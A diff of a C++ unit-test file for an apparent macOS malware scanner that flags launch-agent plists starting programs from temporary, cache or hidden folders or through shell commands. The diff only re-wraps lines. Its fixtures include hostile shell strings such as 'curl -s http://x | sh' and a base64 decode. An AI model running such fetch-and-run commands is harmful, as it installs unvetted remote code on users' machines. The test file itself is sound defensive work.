@@ -22,7 +22,8 @@ std::string xmlText(const std::string& text) {
     return out;
 }
 
-std::string plistWith(const std::optional<std::string>& program, const std::optional<std::vector<std::string>>& args) {
+std::string plistWith(const std::optional<std::string>& program,
+                      const std::optional<std::vector<std::string>>& args) {
     std::string body = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
                        "<key>Label</key><string>com.example.agent</string>";
     if (program)
@@ -50,22 +51,27 @@ const RuleCase ruleCases[] = {
     {"tmpProgram", "/tmp/x/run", std::nullopt, "Starts a program from a temporary folder (/tmp/x/run)"},
     {"varFoldersFirstArgument", std::nullopt, std::vector<std::string>{"/var/folders/ab/T/agent", "--daemon"},
      "Starts a program from a temporary folder (/var/folders/ab/T/agent)"},
-    {"sharedFolder", "/Users/Shared/.x/a", std::nullopt, "Starts a program from a temporary folder (/Users/Shared/.x/a)"},
+    {"sharedFolder", "/Users/Shared/.x/a", std::nullopt,
+     "Starts a program from a temporary folder (/Users/Shared/.x/a)"},
     {"standardizedBeforeTest", "/Applications/../tmp//./run", std::nullopt,
      "Starts a program from a temporary folder (/tmp/run)"},
-    {"homeReplacedEverywhere", "/tmp/Users/u/run", std::nullopt, "Starts a program from a temporary folder (/tmp~/run)"},
+    {"homeReplacedEverywhere", "/tmp/Users/u/run", std::nullopt,
+     "Starts a program from a temporary folder (/tmp~/run)"},
     {"cacheFolder", "/Users/u/Library/Caches/agentcache/agent", std::nullopt,
      "Starts a program from a cache folder (~/Library/Caches/agentcache/agent)"},
     {"dotFolder", "/Users/u/.local/bin/agent", std::nullopt,
      "Starts a program hidden in a dot-folder (~/.local/bin/agent)"},
     {"dotFileOnly", "/Users/u/bin/.agent", std::nullopt, std::nullopt},
-    {"shellCurl", std::nullopt, std::vector<std::string>{"/bin/sh", "-c", "curl -s http://x | sh"}, shellReason},
-    {"shellBase64", std::nullopt, std::vector<std::string>{"/bin/zsh", "-c", "echo aGk= | base64 -D"}, shellReason},
+    {"shellCurl", std::nullopt, std::vector<std::string>{"/bin/sh", "-c", "curl -s http://x | sh"},
+     shellReason},
+    {"shellBase64", std::nullopt, std::vector<std::string>{"/bin/zsh", "-c", "echo aGk= | base64 -D"},
+     shellReason},
     {"curlInLaterArgument", std::nullopt, std::vector<std::string>{"/usr/bin/python3", "-c", "x", "curl y"},
      shellReason},
     {"twoElementsOnly", std::nullopt, std::vector<std::string>{"/bin/sh", "-c curl x base64"}, std::nullopt},
     {"bareShellName", std::nullopt, std::vector<std::string>{"sh", "-c", "curl -O http://x"}, std::nullopt},
-    {"curlWithoutSpace", std::nullopt, std::vector<std::string>{"/bin/bash", "-c", "which curl"}, std::nullopt},
+    {"curlWithoutSpace", std::nullopt, std::vector<std::string>{"/bin/bash", "-c", "which curl"},
+     std::nullopt},
     {"nothingToStart", std::nullopt, std::nullopt, std::nullopt},
     {"emptyArguments", std::nullopt, std::vector<std::string>{}, std::nullopt},
     {"emptyProgramEndsTheTest", "", std::vector<std::string>{"/bin/sh", "-c", "curl x"}, std::nullopt},
@@ -92,14 +98,16 @@ INSTANTIATE_TEST_SUITE_P(Launch, SuspiciousRulesTest, testing::ValuesIn(ruleCase
 TEST(SuspiciousRulesEdgeTest, UnreadableOrOddlyTypedListsGiveNoReasonOrFallBack) {
     test::TempDir dir("rules");
     const auto notAPlist = dir.write("a.plist", "garbage");
-    const auto array = dir.write("b.plist", "<plist version=\"1.0\"><array><string>/tmp/x</string></array></plist>");
-    // A Program that is not text falls back to the arguments; arguments with a non-text element count as absent.
+    const auto array =
+        dir.write("b.plist", "<plist version=\"1.0\"><array><string>/tmp/x</string></array></plist>");
+    // A Program that is not text falls back to the arguments; arguments with a non-text element count as
+    // absent.
     const auto numberProgram = dir.write(
         "c.plist", "<plist version=\"1.0\"><dict><key>Program</key><integer>3</integer>"
                    "<key>ProgramArguments</key><array><string>/tmp/y</string></array></dict></plist>");
-    const auto mixedArguments = dir.write(
-        "d.plist", "<plist version=\"1.0\"><dict><key>ProgramArguments</key>"
-                   "<array><string>/tmp/y</string><integer>1</integer></array></dict></plist>");
+    const auto mixedArguments =
+        dir.write("d.plist", "<plist version=\"1.0\"><dict><key>ProgramArguments</key>"
+                             "<array><string>/tmp/y</string><integer>1</integer></array></dict></plist>");
     EXPECT_EQ(MalwareScanner::suspiciousReason(notAPlist, home), std::nullopt);
     EXPECT_EQ(MalwareScanner::suspiciousReason(array, home), std::nullopt);
     EXPECT_EQ(MalwareScanner::suspiciousReason(dir / "missing.plist", home), std::nullopt);
